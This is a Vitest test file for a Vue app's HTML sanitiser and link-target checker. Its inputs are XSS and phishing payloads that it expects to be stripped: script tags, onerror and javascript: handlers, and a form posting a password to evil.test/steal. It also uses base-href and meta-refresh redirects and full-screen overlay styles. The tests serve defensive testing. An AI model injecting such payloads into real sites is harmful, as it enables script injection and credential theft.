// @vitest-environment jsdom
// DOMPurify needs a full DOM to strip anything; under happy-dom it lets scripts through.
import { describe, expect, it, vi } from 'vitest'
import { sanitizeHtml, serverLinkTarget } from './html'

// These cases call sanitizeHtml synchronously, so the sanitiser must be loaded before they run;
// until then it returns an empty string and every comparison with markup would fail.
describe('server HTML', () => {
  // A script goes together with its text, while a refused attribute goes alone: the javascript
  // link keeps its tag and its words but loses href.
  it.each([
    ['<p>正文</p><script>alert(1)</script>', '<p>正文</p>'],
    ['<img src="a.png" onerror="alert(1)">', '<img src="a.png">'],
    ['<a href="javascript:alert(1)">链接</a>', '<a>链接</a>'],
    ['<iframe src="https://evil.test"></iframe><b>粗</b>', '<b>粗</b>'],
    ['<p style="color:red">保留样式</p>', '<p style="color:red">保留样式</p>'],
  ])('%s is drawn as %s', (html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  // Filtering works per declaration, not per attribute. The layer loses position, inset and
  // z-index but keeps background-color:#fff; background-color:url(x) is dropped because of its
  // value, and a style attribute left with no declarations disappears entirely.
  it.each([
    ['a style element', '<style>body{outline:9px solid rgb(1,2,3)}</style><p>正文</p>', '<p>正文</p>'],
    [
      'a full-screen layer',
      '<div style="position:fixed;inset:0;z-index:99999;background-color:#fff">盖住</div>',
      '<div style="background-color:#fff">盖住</div>',
    ],
    [
      'offsets, transforms, filters and animations',
      '<p style="top:0;left:-9px;transform:scale(9);filter:blur(4px);animation:spin 1s;behavior:url(x.htc);color:red">字</p>',
      '<p style="color:red">字</p>',
    ],
    ['a background picture', '<p style="background:url(https://evil.test/a.png);background-color:url(x)">字</p>', '<p>字</p>'],
    [
      'the text styles rich text needs',
      '<p style="color:rgb(51, 51, 51);font-size:15px;font-weight:bold;text-align:center;line-height:1.8;margin:0 0 12px;text-decoration:underline">字</p>',
      '<p style="color:rgb(51, 51, 51);font-size:15px;font-weight:bold;text-align:center;line-height:1.8;margin:0 0 12px;text-decoration:underline">字</p>',
    ],
    ['a width, capped to the box', '<img src="a.png" style="width:750px;height:200px">', '<img src="a.png" style="width:750px;height:200px;max-width:100%">'],
  ])('draws %s with only the styles of its own box', (_, html, safe) => {
    // The comparison is on the exact string, so the order and spacing of the surviving
    // declarations count, and max-width:100% has to come last.
    expect(sanitizeHtml(html)).toBe(safe)
  })

  // Form controls are unwrapped rather than cut out: the textarea, option and loose text join up
  // as 备注甲说明, while the input contributes nothing because its value is an attribute.
  it.each([
    [
      'a form with its fields',
      '<form action="https://evil.test/steal" method="post"><input name="pwd" value="1"><textarea>备注</textarea><select><option>甲</option></select>说明</form>',
      '备注甲说明',
    ],
    ['a button', '<p>正文<button formaction="https://evil.test" type="submit">提交</button></p>', '<p>正文提交</p>'],
    ['a base address', '<base href="https://evil.test/"><a href="/pages/index/index">首页</a>', '<a data-link="/pages/index/index">首页</a>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test"><p>正文</p>', '<p>正文</p>'],
  ])('drops %s', (_, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  // Three spellings of a route come out as one path with a leading slash. An undefined target
  // means the link is refused, and a malformed percent escape must end that way too instead of
  // throwing.
  it.each([
    ['a route', '/pages/goods_details/index?id=3101', '/pages/goods_details/index?id=3101'],
    ['a route without its leading slash', 'pages/goods_details/index?id=3101', '/pages/goods_details/index?id=3101'],
    ['a route in the hash form', '#/pages/users/user_coupon/index', '/pages/users/user_coupon/index'],
    ['an https address', 'https://molvara.example/news/1', 'https://molvara.example/news/1'],
    ['an unknown path', '/about/us.html', undefined],
    ['a relative file', 'news/1.html', undefined],
    ['a fragment', '#top', undefined],
    ['a parent path', '../index.html', undefined],
    ['an address without scheme', '//evil.test/x', undefined],
    ['plain http', 'http://molvara.example/news/1', undefined],
    ['mail', 'mailto:a@molvara.example', undefined],
    ['a script', ' javascript:alert(1)', undefined],
    ['a broken escape', '/pages/goods_details/index?id=%E0%A4%A', undefined],
  ])('a link to %s leads to %s', (_, href, target) => {
    expect(serverLinkTarget(href)).toBe(target)
    // The same address goes through the full sanitiser, so both functions must agree on it; the
    // target attribute is there to show that it is dropped in either outcome.
    const drawn = sanitizeHtml(`<p><a href="${href}" target="_top">链接</a></p>`)
    expect(drawn).toBe(target ? `<p><a data-link="${target}">链接</a></p>` : '<p><a>链接</a></p>')
  })

  // Patterns are used here because only the missing address matters, not the remaining markup. A
  // data-link in the incoming HTML is checked like an href, although the sanitiser writes that
  // attribute itself.
  it.each([
    ['an area of an image map', '<map name="m"><area href="/about.html" shape="rect"></map>', /href/],
    ['an svg link', '<svg><a xlink:href="/about.html"><text>链接</text></a></svg>', /href/],
    ['a link address the server wrote itself', '<a data-link="javascript:alert(1)">链接</a>', /data-link/],
  ])('keeps no address in %s', (_, html, absent) => {
    expect(sanitizeHtml(html)).not.toMatch(absent)
  })

  it('keeps a checked link through a second pass', () => {
    const once = sanitizeHtml('<a href="/pages/goods_details/index?id=1">商品</a>')
    // The first pass has already turned href into data-link, so the second must accept a data-link
    // whose route passes the check and leave it unchanged.
    expect(sanitizeHtml(once)).toBe(once)
  })
})

describe('the sanitiser, loaded as server HTML is first drawn', () => {
  it('gives nothing before it has loaded, and the cleaned HTML to a reactive reader once it has', async () => {
    // Clearing the module registry makes the import below evaluate ./html anew, with its sanitiser
    // not yet loaded.
    vi.resetModules()
    const [fresh, { computed }] = await Promise.all([import('./html'), import('vue')])
    const drawn = computed(() => fresh.sanitizeHtml('<b>粗</b><script>alert(1)</script>'))
    // This read must come before the load: it makes the computed cache the empty string, so the
    // later read changes only if loading triggers something reactive that sanitizeHtml read.
    expect(drawn.value).toBe('')
    await fresh.loadSanitizer()
    expect(drawn.value).toBe('<b>粗</b>')
  })
})
